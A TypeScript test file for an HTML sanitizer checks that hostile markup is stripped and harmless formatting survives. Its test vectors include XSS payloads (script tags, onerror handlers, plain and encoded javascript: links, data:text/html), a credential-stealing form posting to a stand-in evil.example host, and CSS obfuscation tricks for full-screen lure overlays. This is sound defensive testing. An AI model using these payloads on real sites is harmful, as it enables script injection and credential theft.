import { describe, expect, it } from 'vitest'
import { sanitize } from './safeHtml'

/** What must be gone from the output (`absent`) and what must stay (`kept`). */
const vectors: Array<[what: string, markup: string, absent: string[], kept: string[]]> = [
  [
    'a layer over the whole app',
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647;background:#fff">中奖</div>',
    ['position', 'fixed', 'z-index'],
    ['width:100%', 'background:#fff', '中奖'],
  ],
  ['an absolute layer', '<p style="position: absolute; color: red">x</p>', ['position', 'absolute'], ['color: red']],
  ['a sticky layer', '<p style="position:sticky;top:0">x</p>', ['sticky'], ['top:0']],
  ['a stacking order alone', '<span style="z-index:9999">x</span>', ['z-index', 'style='], ['<span>x</span>']],
  ['upper case and !important', '<p style="POSITION: FIXED !important">x</p>', ['fixed', 'FIXED', 'style='], ['x']],
  ['an escaped property name', '<p style="posit\\69on: fixed">x</p>', ['fixed'], ['x']],
  ['a position from a variable', '<p style="position: var(--p)">x</p>', ['position'], ['x']],
  ['a relative box with an order', '<p style="position:relative;z-index:5">x</p>', ['z-index'], ['relative']],
  ['a form', '<form action="https://evil.example/steal"><p>账号</p></form>', ['<form', 'evil'], ['<p>账号</p>']],
  ['an input', '<p>密码<input type="password" name="pw"></p>', ['<input', 'password'], ['密码']],
  ['a button', '<button formaction="https://evil.example">领取</button>', ['<button', 'evil'], ['领取']],
  ['a select', '<select name="s"><option>a</option></select>', ['<select', '<option'], []],
  ['a text area', '<textarea name="t">写点什么</textarea>', ['<textarea'], []],
  ['a script', '<p>a</p><script>window.__pwned = 1</script>', ['script', '__pwned'], ['<p>a</p>']],
  [
    'an event attribute',
    '<img src="https://img.example.cn/x.png" onerror="window.__pwned = 1">',
    ['onerror', '__pwned'],
    ['x.png'],
  ],
  ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', ['javascript', 'href'], ['点我']],
  ['an encoded javascript: link', '<a href="&#106;avascript:alert(1)">点我</a>', ['avascript', 'href'], ['点我']],
  ['a data: document', '<a href="data:text/html,<script>alert(1)</script>">x</a>', ['data:text', 'href'], ['x']],
  ['an svg script', '<svg><script>alert(1)</script></svg>', ['script', 'alert'], []],
  ['a frame', '<iframe src="https://evil.example"></iframe>', ['iframe', 'evil'], []],
  ['a style sheet', '<style>body{display:none}</style><p>a</p>', ['<style', 'display'], ['<p>a</p>']],
  ['an object', '<object data="https://evil.example/x.swf"></object>', ['object', 'evil'], []],
  ['a web link', '<a href="https://www.example.cn/p">政策</a>', [], ['href="https://www.example.cn/p"']],
  ['a commented-out property', '<p style="posi/**/tion:fixed;color:red">x</p>', ['fixed'], ['color']],
  ['a semicolon inside a string', '<p style="font-family:\'a;b\';z-index:9">x</p>', ['z-index'], ["'a;b'"]],
  ['a data: picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', [], ['data:image/png;base64,iVBORw0KGgo=']],
  ['a picture without a description', '<img src="https://img.example.cn/a.png">', [], ['alt=""']],
  ['a picture with one', '<img src="https://img.example.cn/a.png" alt="图示">', ['alt=""'], ['alt="图示"']],
]

describe('sanitize', () => {
  it.each(vectors)('%s', (_what, markup, absent, kept) => {
    const out = sanitize(markup)
    for (const text of absent) expect(out).not.toContain(text)
    for (const text of kept) expect(out).toContain(text)
  })

  it('leaves formatting styles exactly as written', () => {
    const markup =
      '<p style="color:#c00;font-size:16px;text-align:center;margin:0 12px;font-weight:bold">居中红字</p>' +
      '<p style="position:relative;left:2px">相对</p><p style="position: static">静态</p>'
    expect(sanitize(markup)).toBe(markup)
  })

  it.each([null, undefined, ''])('gives nothing for %s', (markup) => {
    expect(sanitize(markup)).toBe('')
  })
})
